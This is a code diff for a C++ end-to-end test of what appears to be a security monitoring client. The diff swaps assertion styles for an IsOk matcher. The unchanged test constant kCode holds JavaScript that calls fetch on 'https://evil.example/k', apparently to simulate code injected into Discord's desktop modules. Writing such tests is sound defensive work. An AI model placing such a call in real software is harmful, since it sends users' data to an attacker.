@@ -24,6 +24,7 @@
 #include "platform/testing/child_process.h"
 #include "platform/testing/host_files.h"
 #include "platform/testing/machine_root.h"
+#include "platform/testing/matchers.h"
 #include "platform/testing/netns.h"
 #include "platform/testing/open_folder.h"
 #include "procinfo/procinfo.h"
@@ -37,6 +38,7 @@ namespace {
 using namespace std::chrono_literals;
 using testing::ChildProcess;
 using testing::WaitFor;
+using ::veq::testing::IsOk;
 
 constexpr std::uint32_t kPersonUid = 1000;
 const std::string kCode = R"(require('x');fetch("https://evil.example/k"))";
@@ -48,18 +50,18 @@ class ClientE2E : public testing::MachineRootFixture {
     if (!procinfo::SelfElevated()) GTEST_SKIP() << "fanotify, the object-access source and other accounts need root";
     // What the service catches is blocked for real: in a network namespace of the test's own.
     auto ns = testing::NetNamespace::Enter();
-    ASSERT_TRUE(ns) << ns.error().message();
+    ASSERT_THAT(ns, IsOk());
     ns_ = std::move(*ns);
     std::filesystem::permissions(root(), std::filesystem::perms::others_exec | std::filesystem::perms::group_exec,
                                  std::filesystem::perm_options::add);
     auto a = AddPerson("alex", kPersonUid);
     auto who = people::Lookup(a.sid.str());
-    ASSERT_TRUE(who) << who.error().message();
+    ASSERT_THAT(who, IsOk());
     person_ = *who;
     config::Config cfg = install::RecommendedSettings(*who);
     ASSERT_TRUE(config::SaveConfig(cfg));
     auto said = install::SyncBaits(cfg);
-    ASSERT_TRUE(said) << said.error().message();
+    ASSERT_THAT(said, IsOk());
     ASSERT_TRUE(winsec::EnsureFileSystemAudit());
     modules_ = person_.LocalAppData + R"(\Discord\app-1.0.9\modules)";
     core_ = modules_ + R"(\discord_desktop_core-1\discord_desktop_core)";
